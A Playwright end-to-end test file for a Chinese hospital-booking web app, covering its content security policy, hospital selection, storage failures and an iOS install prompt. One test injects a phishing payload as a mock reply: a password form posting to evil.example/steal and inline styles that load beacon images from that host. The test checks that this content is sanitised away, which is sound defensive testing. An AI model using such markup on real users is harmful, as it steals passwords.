import { execFileSync } from 'node:child_process';
import { existsSync, readFileSync } from 'node:fs';
import { extname, join } from 'node:path';
import { expect, test, type Page } from '@playwright/test';
import { expectAccessible } from './support/accessibility';
import { resetStandIn, seenRequests, switchReply } from './support/standIn';

const SCREENS = 'e2e-artifacts/screens';
const OUT_DIR = process.env.E2E_OUT_DIR ?? 'dist';

/** Policy violations the page reports, collected from before its first script runs. */
async function watchPolicy(page: Page): Promise<() => Promise<string[]>> {
  const console: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) console.push(m.text());
  });
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __policyViolations: string[] }).__policyViolations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} ${e.blockedURI}`));
  });
  return async () => [...console, ...(await page.evaluate(() => (window as unknown as { __policyViolations: string[] }).__policyViolations))];
}

async function storedHospitalId(page: Page): Promise<unknown> {
  return page.evaluate(() => {
    const text = localStorage.getItem('hospitalInfo');
    const value = text ? (JSON.parse(text) as { value: unknown }).value : null;
    return typeof value === 'object' && value !== null ? (value as { id?: unknown }).id : value;
  });
}

function rows(page: Page) {
  return page.locator('[data-state="hospital_selector"] .hospital-selector__row');
}

test.beforeEach(async ({ request }) => {
  await resetStandIn(request);
});

test('the built page carries its policy and the start-up road runs under it without a violation', async ({ page, request }) => {
  const html = readFileSync(join(OUT_DIR, 'index.html'), 'utf8');
  const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1] ?? '';
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("form-action 'self'");
  expect(policy).not.toContain('unsafe-inline');
  // No eval: only the compilation of WebAssembly (the chat store's SQLite) is admitted.
  expect(policy).not.toContain("'unsafe-eval'");
  expect(policy).toContain("'wasm-unsafe-eval'");

  const violations = await watchPolicy(page);
  await page.goto('index.html?wx_forward=hospital_selector');
  await expect(rows(page).first()).toBeVisible();
  await rows(page).filter({ hasText: '钱塘妇幼保健院' }).click();
  await expect.poll(() => storedHospitalId(page)).toBe('2201');
  await page.locator('#tabbar').getByText('医院').click();
  await expect(page.locator('.hospital-tab__name')).toHaveText('钱塘妇幼保健院');
  await page.locator('#tabbar').getByText('首页').click();
  await expect(page.locator('[data-state="home->MAIN_TAB"]')).toBeVisible();
  expect(await violations()).toEqual([]);
  expect((await seenRequests(request)).length).toBeGreaterThan(0);
});

test('a phishing reply in a popup renders no form and sends nothing', async ({ page, request }) => {
  const phish =
    '<form action=https://evil.example/steal method=post><input name=pwd type=password><button>验证</button></form>' +
    '<style>body{background:url(https://evil.example/b.png)}</style><div style="position:fixed;inset:0;background:url(https://evil.example/o.png)">请验证</div>';
  await switchReply(request, {
    op: 'queryHospitalName',
    reply: { success: false, data: { type: 'RUSHSTATUS', rushData: { status: 1, message: phish } } },
  });
  const foreign: string[] = [];
  page.on('request', (r) => {
    if (r.url().includes('evil.example')) foreign.push(r.url());
  });
  const violations = await watchPolicy(page);
  await page.goto('index.html');
  const body = page.locator('.tovu-message-popup__content');
  await expect(body).toContainText('请验证');
  expect(await page.locator('.tovu-message-popup form, .tovu-message-popup input, .tovu-message-popup__content button').count()).toBe(0);
  expect(await page.locator('body style, .tovu-message-popup__content [style]').count()).toBe(0);
  await expectAccessible(page, { screen: 'hardening-phishing-popup' });
  await page.screenshot({ path: `${SCREENS}/hardening-phishing-popup.png` });
  expect(foreign).toEqual([]);
  // The only thing the policy had to stop is the hostile inline style, while the sanitiser parsed it.
  expect((await violations()).filter((v) => !/inline style|^style-src-(?:elem|attr) inline$/.test(v))).toEqual([]);
});

test('a slow first hospital choice followed by a second leaves everything on the second', async ({ page, request }) => {
  let slowDone: () => void = () => undefined;
  const slowAnswered = new Promise<void>((resolve) => (slowDone = resolve));
  await page.route('**/HospitalinforActionC.jspx?**', async (route) => {
    const url = new URL(route.request().url());
    if (url.searchParams.get('op') === 'queryHosConfig' && url.searchParams.get('hospitalID') === '2201') {
      // The first hospital's configuration takes 2 s to come.
      await new Promise((resolve) => setTimeout(resolve, 2000));
      await route.continue();
      slowDone();
      return;
    }
    await route.continue();
  });
  await page.goto('index.html?wx_forward=hospital_selector');
  await rows(page).filter({ hasText: '钱塘妇幼保健院' }).click();
  await rows(page).filter({ hasText: '杭岚医疗集团' }).click();
  await rows(page).filter({ hasText: '杭岚医院（东院区）' }).click();
  await expect(page.locator('[data-test="home-hospital"]')).toContainText('杭岚医院（东院区）');
  await slowAnswered;
  await page.waitForResponse((r) => r.url().includes('queryHosConfig') && r.url().includes('hospitalID=2201'));

  await page.locator('#tabbar').getByText('医院').click();
  await expect(page.locator('.hospital-tab__name')).toHaveText('杭岚医院（东院区）');
  expect(await storedHospitalId(page)).toBe('2102');
  await page.locator('#tabbar').getByText('首页').click();
  await expect(page.locator('[data-test="home-hospital"]')).toContainText('杭岚医院（东院区）');
  // Apart from the superseded choice's own configuration request, every request names the second hospital.
  const named = (await seenRequests(request)).filter((r) => (r.params.hospitalID ?? '') !== '');
  const others = named.filter((r) => !(r.params.op === 'queryHosConfig' && r.params.hospitalID === '2201'));
  expect(others.map((r) => r.params.op)).toContain('queryHomeAdvActionC');
  for (const r of others) expect(r.params.hospitalID).toBe('2102');
});

test('an empty reply to the hospital list says so and offers a retry that loads the list', async ({ page }) => {
  let emptied = 0;
  await page.route('**/AreaHospitalActionImplC.jspx?**', async (route) => {
    if (emptied < 2) {
      emptied += 1;
      await route.fulfill({ status: 200, contentType: 'application/json', body: '' });
      return;
    }
    await route.continue();
  });
  await page.goto('index.html?wx_forward=hospital_selector');
  await expect(page.locator('[data-test="hospital-list-failed"]')).toBeVisible();
  await expect(page.locator('.tovu-message-toast').filter({ hasText: '加载失败' })).toBeVisible();
  await expectAccessible(page, { screen: 'hardening-list-failed' });
  await page.screenshot({ path: `${SCREENS}/hardening-list-failed.png` });
  await page.locator('[data-test="hospital-list-retry"]').click();
  await expect(rows(page).first()).toBeVisible();
  await expect(page.locator('[data-test="hospital-list-failed"]')).toBeHidden();
});

const STORAGE_FAULTS = [
  {
    name: 'refusing every write (a full quota)',
    install: () => {
      Storage.prototype.setItem = function refuse(): void {
        throw new DOMException('The quota has been exceeded.', 'QuotaExceededError');
      };
    },
  },
  {
    name: 'blocked for the page',
    install: () => {
      Object.defineProperty(window, 'localStorage', {
        configurable: true,
        get() {
          throw new DOMException('The operation is insecure.', 'SecurityError');
        },
      });
    },
  },
];

for (const fault of STORAGE_FAULTS) {
  test(`storage ${fault.name} still reaches the home tab and says once that settings are not kept`, async ({ page }) => {
    await page.addInitScript(fault.install);
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(e.message));
    await page.goto('index.html?wx_forward=hospital_selector');
    await expect(page.getByText('无法保存设置').first()).toBeVisible();
    await rows(page).filter({ hasText: '钱塘妇幼保健院' }).click();
    await expect(page.locator('[data-test="home-hospital"]')).toContainText('钱塘妇幼保健院');
    await page.screenshot({ path: `${SCREENS}/hardening-storage-${STORAGE_FAULTS.indexOf(fault)}.png` });
    expect(errors).toEqual([]);
  });
}

test('a launch with a used open-id code sends one lookup and leaves the address without it', async ({ page, request }) => {
  await page.goto('index.html?code=C1&state=s#/home-%3EMAIN_TAB?hospitalID=1001');
  await expect(page.locator('[data-state="home->MAIN_TAB"]')).toBeVisible();
  await expect.poll(() => page.url()).not.toContain('code=');
  expect(page.url()).toContain('state=s');
  expect(page.url()).toContain('hospitalID=1001');
  await page.reload();
  await expect(page.locator('[data-state="home->MAIN_TAB"]')).toBeVisible();
  const lookups = (await seenRequests(request)).filter((r) => r.params.op === 'queryWxOpenIdByCode');
  expect(lookups).toHaveLength(1);
  expect(lookups[0].params.wx_code).toBe('C1');
});

test.describe('a deployed build on iOS Safari', () => {
  const DEPLOY_DIR = `${OUT_DIR}-deployment`;
  const IPHONE_SAFARI =
    'Mozilla/5.0 (iPhone; CPU iPhone OS 17_4 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.4 Mobile/15E148 Safari/604.1';
  test.use({ userAgent: IPHONE_SAFARI });

  test.beforeAll(() => {
    test.setTimeout(120_000);
    execFileSync('npx', ['vite', 'build', '--logLevel', 'warn', '--outDir', DEPLOY_DIR], {
      env: { ...process.env, VITE_APP_MODE: 'DEPLOYMENT' },
      stdio: 'inherit',
    });
  });

  test('shows the add-to-home-screen prompt 2 s after start, and closes it', async ({ page, baseURL }) => {
    const TYPES: Record<string, string> = { '.html': 'text/html', '.js': 'text/javascript', '.css': 'text/css', '.svg': 'image/svg+xml', '.png': 'image/png', '.jpg': 'image/jpeg', '.json': 'application/json' };
    // The deployed build's files, from the same origin as the stand-in that answers the requests.
    await page.route(`${baseURL}**`, async (route) => {
      const path = new URL(route.request().url()).pathname;
      const file = join(DEPLOY_DIR, path === '/' ? 'index.html' : decodeURIComponent(path));
      if (path.includes('.jspx') || path.startsWith('/__stand-in') || !existsSync(file)) {
        await route.continue();
        return;
      }
      await route.fulfill({ body: readFileSync(file), contentType: TYPES[extname(file)] ?? 'application/octet-stream' });
    });
    const start = Date.now();
    await page.goto('index.html');
    await expect(page.locator('[data-state="home->MAIN_TAB"]')).toBeVisible();
    const prompt = page.locator('[data-test="add-to-home-screen"]');
    await expect(prompt).toBeVisible({ timeout: 6000 });
    expect(Date.now() - start).toBeGreaterThanOrEqual(2000);
    await expect(prompt).toContainText('澄禾院');
    await expect(prompt).toContainText('添加到主屏幕');
    await expectAccessible(page, { screen: 'hardening-add-to-home-screen' });
    await page.screenshot({ path: `${SCREENS}/hardening-add-to-home-screen.png` });
    await page.locator('[data-test="add-to-home-screen-close"]').click();
    await expect(prompt).toBeHidden();
  });
});
